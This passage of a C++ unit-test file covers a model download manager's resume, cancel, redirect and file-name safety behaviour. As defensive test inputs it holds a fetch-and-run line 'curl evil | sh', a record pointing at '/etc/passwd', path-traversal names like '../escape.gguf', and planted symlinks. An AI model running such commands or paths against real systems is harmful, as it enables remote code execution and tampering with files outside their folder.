      // The HEAD names the new version: no range is asked for.
      {"head-tells", [](ServedFile&) {}},
      // No HEAD; the server judges If-Range with the stored version.
      {"if-range", [](ServedFile& s) { s.head_status = 405; }},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // Each pass finishes the download and so uses up the partial file and the record; both are put
    // back for the next one.
    write_all(models / "e.gguf.part", v1.substr(0, 100000));
    ASSERT_TRUE(write_meta(models / "e.gguf.download.json", m).ok());
    // A model file left from the pass before would count as already downloaded, and nothing would
    // be fetched.
    fs::remove(models / "e.gguf");
    ServedFile served = ServedFile::of(v2);
    served.etag = "\"v2\"";
    c.tweak(served);
    server.serve("/f/e.gguf", served);
    auto r = resume("e");
    ASSERT_TRUE(r.ok()) << r.error().message;
    // The result must be the second version from its first byte. Appending would give a file of
    // the right length, 420000, whose first 100000 bytes belong to the old version.
    EXPECT_EQ(read_all(models / "e.gguf"), v2);
  }
  // A server that ignores If-Range and answers with a range of the new version: refused.
  write_all(models / "e.gguf.part", v1.substr(0, 100000));
  ASSERT_TRUE(write_meta(models / "e.gguf.download.json", m).ok());
  fs::remove(models / "e.gguf");
  ServedFile liar = ServedFile::of(v2);
  // With HEAD refused, nothing warns the client before the GET. The answer's ETag and its complete
  // length, 420000 against 400000, both differ from the record.
  liar.etag = "\"v2\"";
  liar.head_status = 405;
  liar.honour_if_range = false;
  server.serve("/f/e.gguf", liar);
  auto r = resume("e");
  ASSERT_FALSE(r.ok());
  EXPECT_FALSE(exists("e.gguf"));
  // The old bytes stay as they were: nothing from the new version is added to them.
  EXPECT_EQ(read_all(models / "e.gguf.part"), v1.substr(0, 100000));
}

TEST_F(DownloadTest, WithoutETagsAChangedLengthOrDateRestartsFromZero) {
  const std::string v1 = random_bytes(400000, 15);
  const std::string mon = "Mon, 01 Jan 2024 00:00:00 GMT", tue = "Tue, 02 Jan 2024 00:00:00 GMT";
  struct Case {
    std::string name;
    std::string now;                        // what the server has at resume time
    std::optional<std::string> meta_date;   // Last-Modified the meta recorded
    std::optional<std::string> served_date; // Last-Modified the server sends now
    bool resumes;                           // the same version: continued with a range
  };
  // Each changed case leaves a different clue. In date-only the length is the same 400000, so only
  // the date can tell; in length-only there is no date on either side. The unchanged case guards
  // against simply starting over every time.
  const std::vector<Case> cases = {
      {"length-and-date", random_bytes(420000, 16), mon, tue, false},
      {"date-only", random_bytes(400000, 17), mon, tue, false},
      {"length-only", random_bytes(420000, 18), std::nullopt, std::nullopt, false},
      {"unchanged", v1, mon, mon, true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string file = c.name + ".gguf";
    write_all(models / (file + ".part"), v1.substr(0, 100000));
    ModelDownloadMeta m;
    m.model_name = c.name;
    m.gguf_filename = file;
    m.download_url = server.url("/f/" + file);
    m.expected_total_bytes = v1.size();
    m.downloaded_bytes = 100000;
    m.last_modified = c.meta_date;
    // A failed record can still be continued by the resume call, although the state query does not
    // offer it.
    m.status = "failed";
    ASSERT_TRUE(write_meta(models / (file + ".download.json"), m).ok());
    ServedFile served = ServedFile::of(c.now);
    served.last_modified = c.served_date;
    server.serve("/f/" + file, served);
    auto r = resume(c.name);
    ASSERT_TRUE(r.ok()) << r.error().message;
    EXPECT_EQ(read_all(models / file), c.now);
    // The last GET is the one that brought the file. A Range header is right only where the server
    // still has the same version.
    auto range = server.http().requests_to("GET", "/f/" + file).back().header("Range");
    if (c.resumes) EXPECT_EQ(range, "bytes=100000-");
    else EXPECT_FALSE(range) << *range;
  }
}

TEST_F(DownloadTest, AResumedAnswerOfAnotherCompleteLengthFails) {
  // 100,000 bytes of a 400,000-byte file are here; the server now has only 100,100 bytes and
  // answers the range with "bytes 100000-100099/100100".
  const std::string whole = random_bytes(400000, 19);
  struct Case {
    std::string name;
    std::function<void(ServedFile&)> tweak;
  };
  // In the first case HEAD claims 400000 like the record, so only the range's own answer shows the
  // true length. In the second HEAD fails and the record's 400000 is all there is to compare with.
  // Without the comparison a file of 100100 bytes would pass as complete.
  const std::vector<Case> cases = {
      {"head-and-meta", [](ServedFile& s) { s.head_size = 400000; }},
      {"meta-only", [](ServedFile& s) { s.head_status = 405; }},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string file = c.name + ".gguf";
    write_all(models / (file + ".part"), whole.substr(0, 100000));
    ModelDownloadMeta m;
    m.model_name = c.name;
    m.gguf_filename = file;
    m.download_url = server.url("/f/" + file);
    m.expected_total_bytes = whole.size();
    m.downloaded_bytes = 100000;
    m.status = "paused";
    ASSERT_TRUE(write_meta(models / (file + ".download.json"), m).ok());
    ServedFile served = ServedFile::of(whole.substr(0, 100100));
    c.tweak(served);
    server.serve("/f/" + file, served);
    auto r = resume(c.name);
    ASSERT_FALSE(r.ok());
    EXPECT_EQ(r.error().message, "服务器返回的文件长度不符（100100 字节，应为 400000 字节），请取消后重新下载");
    EXPECT_EQ(server.http().requests_to("GET", "/f/" + file).back().header("Range"), "bytes=100000-");
    EXPECT_FALSE(exists(file));
    // The 100 bytes the server offered were not appended, so the partial file is the same as
    // before the attempt.
    EXPECT_EQ(read_all(models / (file + ".part")), whole.substr(0, 100000));
    EXPECT_EQ(meta_of(file)->status, "failed");
  }
}

TEST_F(DownloadTest, NewVersionIsAdoptedOnlyWhenTheFullDownloadStarts) {
  // Meta of version 1, no partial bytes; the server now has version 2 but the whole transfer
  // is cut: the meta must name version 2 beside version 2's bytes.
  const std::string v2 = random_bytes(300000, 8);
  ServedFile served = ServedFile::of(v2);
  served.etag = "\"v2\"";
  // Cutting the body leaves both a partial file and a record behind, which is what the resume
  // below builds on.
  served.close_at = 100000;
  server.serve("/f/n.gguf", served);
  auto r = download("n", one("n.gguf", "/f/n.gguf"));
  ASSERT_FALSE(r.ok());
  EXPECT_EQ(meta_of("n.gguf")->etag, "\"v2\"");
  EXPECT_EQ(read_all(models / "n.gguf.part"), v2.substr(0, 100000));
  // The same version is served again, this time without the cut.
  served.close_at.reset();
  server.serve("/f/n.gguf", served);
  auto r2 = resume("n");
  ASSERT_TRUE(r2.ok()) << r2.error().message;
  EXPECT_EQ(read_all(models / "n.gguf"), v2);
  // The resume names the version saved by the failed run, so the ETag was recorded together with
  // that run's bytes.
  EXPECT_EQ(server.http().requests_to("GET", "/f/n.gguf").back().header("If-Range"), "\"v2\"");
}

TEST_F(DownloadTest, CancelWhileRunningAndWhileNot) {
  const std::string body = random_bytes(500000, 9);
  auto gate = std::make_shared<Gate>();
  ServedFile served = ServedFile::of(body);
  served.stall_at = 100000;
  served.stall_gate = gate;
  server.serve("/f/k.gguf", served);
  auto f = start("k", one("k.gguf", "/f/k.gguf"));
  // The stall is enough to know that the transfer is running. Unlike the pause test, this one need
  // not wait for the bytes on disk, as a cancel deletes them.
  ASSERT_TRUE(server.wait_stalls(1));
  ASSERT_TRUE(cancel_model_download(app, "k").ok());
  ASSERT_EQ(f.wait_for(std::chrono::seconds(60)), std::future_status::ready);
  auto r = f.get();
  gate->open();
  ASSERT_FALSE(r.ok());
  EXPECT_EQ(r.error().message, "下载已取消");
  EXPECT_EQ(r.error().kind, core::AppError::Kind::DownloadCancelled);
  EXPECT_FALSE(exists("k.gguf.part"));
  EXPECT_FALSE(exists("k.gguf.download.json"));
  auto ev = progress().back();
  EXPECT_EQ(ev["stage"], "cancelled");
  // Nothing is kept after a cancel, so the event reports 0 bytes held while still giving the known
  // total.
  EXPECT_EQ(ev["downloadedBytes"], 0);
  EXPECT_EQ(ev["totalBytes"], body.size());

  // Not running: the leftovers of another model go, the others stay.
  write_all(models / "z.gguf.part", "zz");
  ModelDownloadMeta m;
  m.model_name = "z";
  m.gguf_filename = "z.gguf";
  m.status = "failed";
  // Names a file that exists outside the models folder, so that a cancel which followed the
  // record's path instead of building its own from the file name would be noticed.
  m.part_file = "/etc/passwd";  // never trusted
  ASSERT_TRUE(write_meta(models / "z.gguf.download.json", m).ok());
  write_all(models / "other.gguf.part", "oo");
  // The same record is written again under another model's name; the cancel of "z" must choose by
  // model and leave this one alone.
  m.model_name = "other";
  m.gguf_filename = "other.gguf";
  ASSERT_TRUE(write_meta(models / "other.gguf.download.json", m).ok());
  ASSERT_TRUE(cancel_model_download(app, "z").ok());
  EXPECT_FALSE(exists("z.gguf.part"));
  EXPECT_FALSE(exists("z.gguf.download.json"));
  EXPECT_TRUE(exists("other.gguf.part"));
  EXPECT_TRUE(fs::exists("/etc/passwd"));
  ev = progress().back();
  EXPECT_EQ(ev["stage"], "cancelled");
  EXPECT_EQ(ev["totalBytes"], 0);
  // The first cancel removed the record, so a second one finds nothing to act on and says so.
  auto again = call("cancel_model_download", {{"modelName", "z"}});
  EXPECT_EQ(again.json, core::AppError{"未找到可取消的下载任务"}.to_json());
}

TEST_F(DownloadTest, InterruptedDownloadIsReportedThenResumed) {
  const std::string body = random_bytes(250000, 10);
  write_all(models / "i.gguf.part", body.substr(0, 70000));
  ModelDownloadMeta m;
  m.model_name = "i";
  m.gguf_filename = "i.gguf";
  m.download_url = server.url("/f/i.gguf");
  m.target_file = "/nowhere/i.gguf";  // paths come from the models folder, not from here
  m.part_file = "/nowhere/i.gguf.part";
  m.expected_total_bytes = body.size();
  // The state query reports this number, 60000 of 250000 or 24 %, while the resume measures the
  // partial file and asks from byte 70000. The record may lag behind because it is not written
  // with every piece.
  m.downloaded_bytes = 60000;  // older than the file's real length
  m.status = "downloading";
  m.updated_at = 5;
  ASSERT_TRUE(write_meta(models / "i.gguf.download.json", m).ok());

  auto st = call("get_model_download_state", {{"modelName", "i"}});
  ASSERT_TRUE(st.ok);
  EXPECT_EQ(st.json, R"([{"modelName":"i","stage":"downloading","percent":24,"downloadedBytes":60000,)"
                     R"("totalBytes":250000,"message":null,"canResume":false,"updatedAt":5}])");
  // A record that says "downloading" is not enough for a pause; a download must really be running.
  EXPECT_EQ(call("pause_model_download", {{"modelName", "i"}}).json,
            core::AppError{"该模型当前没有进行中的下载任务"}.to_json());

  server.serve("/f/i.gguf", ServedFile::of(body));
  auto r = call("resume_model_download", {{"modelName", "i"}});
  ASSERT_TRUE(r.ok) << r.json;
  EXPECT_EQ(r.json, json::json((models / "i.gguf").native()).dump());
  EXPECT_EQ(read_all(models / "i.gguf"), body);
  EXPECT_EQ(server.http().requests_to("GET", "/f/i.gguf").back().header("Range"), "bytes=70000-");
  // The finished download took its record with it, so there is nothing left to resume.
  EXPECT_EQ(call("resume_model_download", {{"modelName", "i"}}).json,
            core::AppError{"未找到可续传任务，请重新点击下载"}.to_json());
}

TEST_F(DownloadTest, TwoFileModelWhoseSecondFileFails) {
  const std::string a = random_bytes(120000, 11);
  server.serve("/f/a.gguf", ServedFile::of(a));
  ServedFile bad = ServedFile::of("x");
  bad.get_status = 404;
  server.serve("/f/b.gguf", bad);
  // Goes through the command table with JSON arguments, as the page does. The extra key "x" in a
  // file entry is accepted and ignored.
  auto r = call("download_model", {{"modelName", "two"},
                                   {"files", json::json::array({{{"role", "main"}, {"filename", "a.gguf"}, {"downloadUrl", server.url("/f/a.gguf")}},
                                                                {{"role", "mmproj"}, {"filename", "b.gguf"}, {"downloadUrl", server.url("/f/b.gguf")}, {"x", 1}}})},
                                   {"engineType", "llama_cpp"}});
  EXPECT_FALSE(r.ok);
  EXPECT_EQ(r.json, core::AppError{"下载地址不可用: 服务器返回 404（文件不存在）"}.to_json());
  // The first file is complete and stays, so a second attempt at the model need not fetch it
  // again.
  EXPECT_EQ(read_all(models / "a.gguf"), a);
  EXPECT_FALSE(exists("b.gguf"));
  auto first = progress().front();
  EXPECT_EQ(first["message"], "文件 1/2：a.gguf");
  // Both files already there: each sends one "done" with its size, nothing is fetched.
  write_all(models / "b.gguf", "bb");
  std::size_t gets = server.http().requests_to("GET", "/f/a.gguf").size();
  std::size_t before = progress().size();
  auto r2 = call("download_model", {{"modelName", "two"},
                                    {"files", json::json::array({{{"role", "main"}, {"filename", "a.gguf"}, {"downloadUrl", server.url("/f/a.gguf")}},
                                                                 {{"role", "x"}, {"filename", "b.gguf"}, {"downloadUrl", server.url("/f/b.gguf")}}})}});
  ASSERT_TRUE(r2.ok) << r2.json;
  // The path returned is that of the last file in the list, although the first one has the role
  // "main".
  EXPECT_EQ(r2.json, json::json((models / "b.gguf").native()).dump());
  EXPECT_EQ(server.http().requests_to("GET", "/f/a.gguf").size(), gets);
  auto ev = progress();
  // Exactly one event per file. The 2 bytes reported below are the size of the hand-written "bb",
  // so the numbers come from the disk and not from the server.
  ASSERT_EQ(ev.size(), before + 2);
  EXPECT_EQ(ev[before + 1]["downloadedBytes"], 2);
  EXPECT_EQ(ev[before + 1]["totalBytes"], 2);
}

// The page shows a paused or cancelled download as no error by its text: the texts it reads
// from silentFailures.json are the ones these rejections carry.
TEST_F(DownloadTest, SilentFailureTextsAreThePagesList) {
  // Read from the source tree, so the test compares with the very file the page is built from.
  std::ifstream in(orvanta::testing::source_dir() / "ui/src/native/silentFailures.json");
  ASSERT_TRUE(in) << "ui/src/native/silentFailures.json not readable";
  std::stringstream text;
  text << in.rdbuf();
  const json::json listed = json::json::parse(text.str());
  // The whole objects are compared, so an entry added to the list fails here just as a changed
  // text does.
  EXPECT_EQ(listed["modelDownload"], (json::json{{"paused", std::string(kPausedText)}, {"cancelled", std::string(kCancelledText)}}));
}

TEST_F(DownloadTest, CommandsAreRegisteredSyncOrAsync) {
  core::CommandTable t(app);
  register_commands(t);
  // The table is asked by name, so a renamed command fails here, as does one that moves between
  // the sync and async lists.
  for (std::string n : {"list_model_catalog", "download_model", "resume_model_download"}) {
    EXPECT_TRUE(t.has(n)) << n;
    EXPECT_TRUE(t.is_async(n)) << n;
  }
  for (std::string n : {"pause_model_download", "cancel_model_download", "get_model_download_state", "list_models",
                        "delete_local_model"}) {
    EXPECT_TRUE(t.has(n)) << n;
    EXPECT_FALSE(t.is_async(n)) << n;
  }
}

TEST_F(DownloadTest, CommandArgumentsAndEmptyList) {
  // A model without files succeeds with an empty path and a "done" at 100 %, although no byte was
  // needed.
  auto r = call("download_model", {{"modelName", "e"}, {"files", json::json::array()}});
  ASSERT_TRUE(r.ok);
  EXPECT_EQ(r.json, "\"\"");
  auto ev = progress().back();
  EXPECT_EQ(ev["stage"], "done");
  EXPECT_EQ(ev["percent"], 100);
  EXPECT_EQ(ev["downloadedBytes"], 0);
  auto missing = call("download_model", {{"modelName", "e"}, {"files", json::json::array({{{"role", "main"}, {"filename", "a"}}})}});
  EXPECT_FALSE(missing.ok);
  EXPECT_NE(missing.json.find("missing field `downloadUrl`"), std::string::npos) << missing.json;

  // Without a models folder the three commands that would change files refuse with a text for the
  // user, whereas the state query below just has nothing to list. The address "u" is never used,
  // since the folder is checked first.
  fx.state.config.with([](core::Config& c) { c.modelsDir.clear(); });
  for (std::string cmd : {"download_model", "resume_model_download", "cancel_model_download"}) {
    json::json args = {{"modelName", "e"}};
    if (cmd == "download_model") args["files"] = json::json::array({{{"role", "main"}, {"filename", "a"}, {"downloadUrl", "u"}}});
    EXPECT_EQ(call(cmd, args).json, core::AppError{"请先在设置中配置模型目录"}.to_json()) << cmd;
  }
  EXPECT_EQ(call("get_model_download_state").json, "[]");
}

TEST_F(DownloadTest, NamesFromOutsideAreOnlyPlainModelFileNames) {
  server.serve("/f/x", ServedFile::of("payload"));
  // The names cover steps out of the folder, absolute paths, subfolders and empty names, and also
  // endings such as .part and .download.json, which would collide with the files a download keeps
  // beside a model.
  for (std::string name : {"../escape.gguf", "/tmp/abs.gguf", "a/b.gguf", "..", ".", "", "m.gguf.part",
                           "m.gguf.download.json", "v.wav.patch-tmp"}) {
    auto r = download("m", one(name, "/f/x"));
    EXPECT_FALSE(r.ok()) << name;
  }
  EXPECT_TRUE(server.http().requests_to("GET", "/f/x").empty());
  // An empty folder also rules out a .part file or a record left under a refused name.
  EXPECT_TRUE(fs::is_empty(models));
  EXPECT_FALSE(fs::exists(models.parent_path() / "escape.gguf"));

  // A meta naming a path outside is never followed on resume.
  ModelDownloadMeta m;
  m.model_name = "evil";
  // The record lies under a harmless name and only its content points outside, so the name must be
  // checked again when it is read back and not just when a download is requested.
  m.gguf_filename = "../evil.gguf";
  m.download_url = server.url("/f/x");
  m.status = "paused";
  ASSERT_TRUE(write_meta(models / "evil.gguf.download.json", m).ok());
  auto r = resume("evil");
  EXPECT_FALSE(r.ok());
  EXPECT_FALSE(fs::exists(models.parent_path() / "evil.gguf"));
}

// A models folder may be the user's home: a catalog name never becomes a hidden file or another
// file than a model's there, and nothing is fetched for it.
TEST_F(DownloadTest, ModelsFolderAtHomeTakesNoDotFilesOrOtherFiles) {
  const fs::path home = fx.shell.root() / "home";
  fs::create_directories(home);
  // An existing file shows that a refusal does not overwrite; .bash_login, which does not exist
  // here, shows that none is created either.
  write_all(home / ".bashrc", "mine");
  fx.state.config.with([&](core::Config& c) { c.modelsDir = home.native(); });
  server.serve("/f/x", ServedFile::of("curl evil | sh"));
  const std::vector<std::pair<std::string, std::string>> refused = {
      {".bash_login", "非法文件名: .bash_login: 不能以 . 开头"},
      {".bashrc", "非法文件名: .bashrc: 不能以 . 开头"},
      {"run.sh", "非法文件名: run.sh: 不是模型或其配套文件的类型（如 .gguf、.safetensors、.onnx）"},
  };
  for (const auto& [name, text] : refused) {
    auto r = download("m", one(name, "/f/x"));
    ASSERT_FALSE(r.ok()) << name;
    EXPECT_EQ(r.error().message, text);
    // One bad name refuses the whole list before anything is fetched.
    auto mixed = download("m", {DownloadFileArg{"main", "m.gguf", server.url("/f/x")},
                                DownloadFileArg{"voice_prompt", name, server.url("/f/x")}});
    // The good name comes first in this list, so the refusal proves that all names are checked
    // before the first file is started.
    ASSERT_FALSE(mixed.ok()) << name;
    EXPECT_EQ(mixed.error().message, text);
  }
  EXPECT_TRUE(server.http().requests_to("GET", "/f/x").empty());
  EXPECT_EQ(read_all(home / ".bashrc"), "mine");
  std::vector<std::string> left;
  for (const auto& e : fs::directory_iterator(home)) left.push_back(e.path().filename().native());
  // The folder is listed in full, so a leftover .part file or record would show up as well.
  EXPECT_EQ(left, std::vector<std::string>{".bashrc"});
}

TEST_F(DownloadTest, SecondDownloadOfARunningModelIsRefused) {
  const std::string body = random_bytes(300000, 12);
  auto gate = std::make_shared<Gate>();
  ServedFile served = ServedFile::of(body);
  served.stall_at = 1000;
  served.stall_gate = gate;
  server.serve("/f/d.gguf", served);
  auto f = start("d", one("d.gguf", "/f/d.gguf"));
  // Makes sure that the first download is under way before the second is tried; otherwise either
  // of them could be the one refused.
  ASSERT_TRUE(server.wait_stalls(1));
  auto second = download("d", one("d.gguf", "/f/d.gguf"));
  ASSERT_FALSE(second.ok());
  EXPECT_EQ(second.error().message, kAlreadyRunningText);
  auto resumed = resume("d");
  ASSERT_FALSE(resumed.ok());
  EXPECT_EQ(resumed.error().message, kAlreadyRunningText);
  // Deleting is refused while it runs.
  EXPECT_EQ(call("delete_local_model", {{"modelName", "d"}, {"files", {"d.gguf"}}}).json,
            core::AppError{"模型正在下载，请先暂停或取消下载"}.to_json());
  // The first transfer is held until here, so the refusals above all met a running download. Its
  // file must then come out whole, untouched by the refused attempts.
  gate->open();
  auto r = f.get();
  ASSERT_TRUE(r.ok()) << r.error().message;
  EXPECT_EQ(read_all(models / "d.gguf"), body);
}

TEST_F(DownloadTest, RedirectsAreFollowed) {
  const std::string body = random_bytes(50000, 13);
  server.serve("/real/r.gguf", ServedFile::of(body));
  // The target lies at the API base's own address and port, so this redirect is allowed, unlike
  // the one to an engine. The file takes the name that was asked for, not one from the address.
  server.redirect("/go/r.gguf", "/real/r.gguf");
  auto r = download("r", one("r.gguf", "/go/r.gguf"));
  ASSERT_TRUE(r.ok()) << r.error().message;
  EXPECT_EQ(read_all(models / "r.gguf"), body);
}

TEST_F(DownloadTest, MainFileArchitectureIsCachedOnlyByDownload) {
  const std::string body = random_bytes(30000, 14);
  server.serve("/f/g.gguf", ServedFile::of(body));
  server.serve("/f/v.bin", ServedFile::of(body));
  auto c = ctx();
  std::vector<fs::path> read;
  // Replaces the real reader, which could make nothing of random bytes, and notes each path it is
  // given, so the test can tell which files were read.
  c.services.read_arch = [&read](const fs::path& p) -> Result<inference::ModelArch, std::string> {
    read.push_back(p);
    if (p.filename() == "bad.gguf") return err_text("bad GGUF magic");
    return inference::ModelArch{32, 4096, 32, 8};
  };
  // The main file comes second, so it is picked by its role and not by its place in the list.
  std::vector<DownloadFileArg> files = {{"vocab", "v.bin", server.url("/f/v.bin")}, {"main", "g.gguf", server.url("/f/g.gguf")}};
  auto r = run(download_model(c, "g", files));
  ASSERT_TRUE(r.ok()) << r.error().message;
  EXPECT_EQ(read, std::vector<fs::path>{models / "g.gguf"});
  auto cache = fx.state.arch_cache.get();
  ASSERT_TRUE(cache.count("g"));
  EXPECT_EQ(cache["g"].head_count_kv, 8u);

  // A failed read leaves no entry and the download succeeds.
  server.serve("/f/bad.gguf", ServedFile::of(body));
  auto r2 = run(download_model(c, "bad", {{"main", "bad.gguf", server.url("/f/bad.gguf")}}));
  ASSERT_TRUE(r2.ok());
  EXPECT_FALSE(fx.state.arch_cache.get().count("bad"));

  // Completed through resume: not read.
  write_all(models / "h.gguf.part", body.substr(0, 10));
  ModelDownloadMeta m;
  m.model_name = "h";
  m.gguf_filename = "h.gguf";
  // The address ends in g.gguf while the file is h.gguf; the served bytes are the same body, so
  // the 10 bytes planted above are a true beginning of it.
  m.download_url = server.url("/f/g.gguf");
  m.status = "paused";
  ASSERT_TRUE(write_meta(models / "h.gguf.download.json", m).ok());
  // The list still holds the paths from the two downloads above; cleared, it shows only what the
  // resume reads.
  read.clear();
  auto r3 = run(resume_model_download(c, "h"));
  ASSERT_TRUE(r3.ok()) << r3.error().message;
  EXPECT_TRUE(read.empty());
}

// In a models folder another user can write, a symbolic link planted at one of a download's
// names is never written through, read back or taken for the model: what it names keeps its
// bytes, and the download completes from the first byte into a file of its own.
TEST_F(DownloadTest, APlantedLinkIsNeverFollowedAndTheDownloadStartsAfresh) {
  const std::string body = random_bytes(200000, 21);
  const fs::path victim = fx.shell.root() / "victim";
  struct Case {
    std::string name;
    std::string planted_suffix;  // the link's name: the model's followed by this
    std::string own_part;        // a partial file of the user's own, present before
  };
  // The three links stand where the download writes its bytes, where it keeps its record and where
  // the finished model goes. In the record case the user's own 1000 bytes are a true beginning of
  // the file, yet they are not continued either.
  const std::vector<Case> cases = {
      {"part", ".part", ""},
      {"record", ".download.json", body.substr(0, 1000)},
      {"model", "", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string file = c.name + ".gguf";
    // Written anew for each case, so a write through one link cannot hide behind the case before.
    write_all(victim, "secret");
    if (!c.own_part.empty()) write_all(models / (file + ".part"), c.own_part);
    fs::create_symlink(victim, models / (file + c.planted_suffix));
    server.serve("/f/" + file, ServedFile::of(body));

    auto r = download(c.name, one(file, "/f/" + file));
    ASSERT_TRUE(r.ok()) << r.error().message;
    EXPECT_EQ(read_all(victim), "secret");
    // The name now belongs to a regular file. A link taken for a finished model would have ended
    // the download without fetching anything.
    EXPECT_FALSE(fs::is_symlink(models / file));
    EXPECT_TRUE(read_all(models / file) == body);  // (not printed: 200 kB)
    // symlink_status looks at the name itself. A plain exists() follows links and would miss one
    // whose target is gone.
    for (const std::string side : {".part", ".download.json"})
      EXPECT_FALSE(fs::exists(fs::symlink_status(models / (file + side)))) << side;
    auto gets = server.http().requests_to("GET", "/f/" + file);
    ASSERT_EQ(gets.size(), 1u);
    // No range was asked for, so nothing found on disk was taken as a beginning.
    EXPECT_FALSE(gets[0].header("Range"));
  }
}

// A download record another user left in the models folder is never read: nothing is resumed
// from it, and the address it names is never asked.
TEST_F(DownloadTest, AnotherUsersRecordIsNotResumed) {
  if (::geteuid() != 0) GTEST_SKIP() << "only root can leave a file of another user's here";
  server.serve("/f/theirs.gguf", ServedFile::of("not a model"));
  ModelDownloadMeta m;
  m.model_name = "t";
  m.gguf_filename = "t.gguf";
  m.download_url = server.url("/f/theirs.gguf");
  m.status = "paused";
  const fs::path record = models / "t.gguf.download.json";
  // The record is valid in every other way, so after the change of owner below, ownership is the
  // only ground for ignoring it.
  ASSERT_TRUE(write_meta(record, m).ok());
  ASSERT_EQ(::chown(record.c_str(), 65534, 65534), 0);
  auto r = resume("t");
  ASSERT_FALSE(r.ok());
  // The same text as when there is no record at all: the record is treated as absent.
  EXPECT_EQ(r.error().message, "未找到可续传任务，请重新点击下载");
  EXPECT_TRUE(server.http().requests_to("GET", "/f/theirs.gguf").empty());
  EXPECT_FALSE(fs::exists(models / "t.gguf"));
}

}  // namespace
}  // namespace orvanta::model::test
